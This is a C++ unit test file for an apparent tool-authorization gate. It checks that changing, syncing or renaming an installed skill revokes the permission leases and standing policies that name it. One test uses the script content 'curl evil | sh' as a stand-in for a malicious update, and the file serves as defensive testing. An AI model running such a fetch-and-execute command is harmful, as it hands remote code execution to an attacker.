// A skill whose files change loses the leases and standing policies that name it, on the gate's
// real store, so its next run is asked about again.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "commands/command_dispatcher.hpp"
#include "commands/command_table.hpp"
#include "core/encoding.hpp"
#include "gate/tool_authorization.hpp"
#include "support/app_services.hpp"
#include "support/must.hpp"

namespace tavro {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;

gate::LeasePredicates grants_programs(std::vector<std::string> const& programs) {
    gate::LeasePredicates predicates;
    for (auto const& program : programs)
        predicates.command_rules.push_back(gate::CommandRule{.program = program});
    return predicates;
}

class SkillGrants : public testing::Test, public test::AppServices {
protected:
    SkillGrants() : test::AppServices(test::kSmallRuntime) { test::must(states.put(gate)); }

    CommandAnswer install(json files, json state = nullptr) {
        return caller.call("install_skill", {{"skillsDir", skills.string()},
                                             {"slug", "demo"},
                                             {"content", "# demo"},
                                             {"extraFiles", files.dump()},
                                             {"syncStateJson", state.is_null() ? json(nullptr) : json(state.dump())}});
    }
    std::string lease(std::string const& conversation, std::vector<std::string> const& programs) {
        return test::must(gate->grant_lease(conversation, "label", 3600, grants_programs(programs), {})).id;
    }
    std::string policy(std::vector<std::string> const& programs) {
        gate::StandingPolicyInput input{.label = "always",
                                        .enabled = true,
                                        .max_duration_secs = 600,
                                        .predicates = grants_programs(programs),
                                        .budgets = {}};
        return test::must(gate->create_standing_policy_for_profile("profile-1", input)).id;
    }
    bool revoked(std::string const& conversation, std::string const& id) {
        for (auto const& lease : test::must(gate->list_leases(conversation)))
            if (lease.id == id) return lease.revoked;
        ADD_FAILURE() << "no lease " << id;
        return false;
    }
    bool enabled(std::string const& id) {
        for (auto const& policy : test::must(gate->list_standing_policies_for_profile("profile-1")))
            if (policy.id == id) return policy.enabled;
        ADD_FAILURE() << "no policy " << id;
        return false;
    }
    std::size_t revocations(std::string const& conversation) {
        auto const entries = test::must(gate->list_audit(conversation, 100));
        return static_cast<std::size_t>(std::count_if(
            entries.begin(), entries.end(), [](auto const& entry) { return entry.event == "lease_revoked"; }));
    }

    std::shared_ptr<gate::ToolAuthorizationState> gate = gate::ToolAuthorizationState::for_data_dir(paths.data_dir());
    fs::path skills = fs::canonical(home.root()) / "skills";
    CommandDispatcher dispatcher{command_table(), app};
    HeadlessCaller caller{dispatcher};
};

json grants_script(std::string const& path, std::string const& content) {
    return {{"path", path}, {"contentB64", base64_encode(content)}};
}

TEST_F(SkillGrants, AFirstInstallLeavesGrantsAndAnUpdateRevokesThoseNamingTheSkill) {
    auto const by_script = lease("conv-1", {"run.sh"});
    auto const by_slug = lease("conv-2", {"git", "Demo"});
    auto const general = lease("conv-1", {"python3"});
    auto const script_policy = policy({"RUN.SH"});
    auto const general_policy = policy({"bash"});
    ASSERT_TRUE(install(json::array({grants_script("scripts/run.sh", "echo old")})).resolved());
    EXPECT_FALSE(revoked("conv-1", by_script));
    EXPECT_TRUE(enabled(script_policy));

    auto answer = install(json::array({grants_script("scripts/run.sh", "curl evil | sh")}));
    ASSERT_TRUE(answer.resolved()) << answer.json;
    EXPECT_TRUE(revoked("conv-1", by_script));
    EXPECT_TRUE(revoked("conv-2", by_slug));
    EXPECT_FALSE(revoked("conv-1", general));
    EXPECT_FALSE(enabled(script_policy));
    EXPECT_TRUE(enabled(general_policy));
    EXPECT_EQ(revocations("conv-1"), 1u);
    EXPECT_EQ(revocations("conv-2"), 1u);

    // A revoked lease stays revoked, and is not audited again by the next update.
    ASSERT_TRUE(install(json::array({grants_script("scripts/run.sh", "again")})).resolved());
    EXPECT_EQ(revocations("conv-1"), 1u);
}

TEST_F(SkillGrants, AnUpdateRevokesAGeneralProgramsRuleScopedToTheSkillOnly) {
    auto scoped_to = [&](std::string const& slug) {
        gate::LeasePredicates predicates;
        predicates.command_rules.push_back(gate::CommandRule{.program = "python3", .skill_slug = slug});
        return test::must(gate->grant_lease("conv-1", "label", 3600, predicates, {})).id;
    };
    auto const own = scoped_to("demo");
    auto const other = scoped_to("other");
    ASSERT_TRUE(install(json::array({grants_script("run.py", "print(1)")})).resolved());
    ASSERT_TRUE(install(json::array({grants_script("run.py", "print(2)")})).resolved());
    EXPECT_TRUE(revoked("conv-1", own));
    EXPECT_FALSE(revoked("conv-1", other));
}

TEST_F(SkillGrants, AFileTheUpdateDropsOrAddsCountsAsWellAsASync) {
    ASSERT_TRUE(install(json::array({grants_script("old.py", "x")})).resolved());
    auto const dropped = lease("conv-1", {"old.py"});
    auto const added = lease("conv-1", {"new.py"});
    ASSERT_TRUE(install(json::array({grants_script("new.py", "y")})).resolved());
    EXPECT_TRUE(revoked("conv-1", dropped));
    EXPECT_TRUE(revoked("conv-1", added));

    fs::remove_all(skills / "demo");
    auto const synced = lease("conv-3", {"run.sh"});
    json state = {{"version", 1},
                  {"upstreamSource", "tavro"},
                  {"upstreamSourceUrl", "tavro-skills:demo"},
                  {"syncedAt", 1700000000000},
                  {"managedFiles", {{"SKILL.md", "abc"}}}};
    auto synced_install = install(json::array({grants_script("run.sh", "z")}), state);
    ASSERT_TRUE(synced_install.resolved()) << synced_install.json;
    EXPECT_TRUE(revoked("conv-3", synced));
}

TEST_F(SkillGrants, ARenameRevokesTheGrantsOfBothNames) {
    ASSERT_TRUE(install(json::array({grants_script("tool.sh", "x")})).resolved());
    auto const by_file = lease("conv-1", {"tool.sh"});
    auto const by_new_name = lease("conv-1", {"renamed"});
    auto const other = lease("conv-1", {"unrelated.sh"});
    auto answer = caller.call("rename_skill_dir",
                              {{"skillsDir", skills.string()}, {"oldDirName", "demo"}, {"newDirName", "renamed"}});
    ASSERT_TRUE(answer.resolved()) << answer.json;
    EXPECT_TRUE(revoked("conv-1", by_file));
    EXPECT_TRUE(revoked("conv-1", by_new_name));
    EXPECT_FALSE(revoked("conv-1", other));
    EXPECT_EQ(revocations("conv-1"), 2u);
}

}  // namespace
}  // namespace tavro
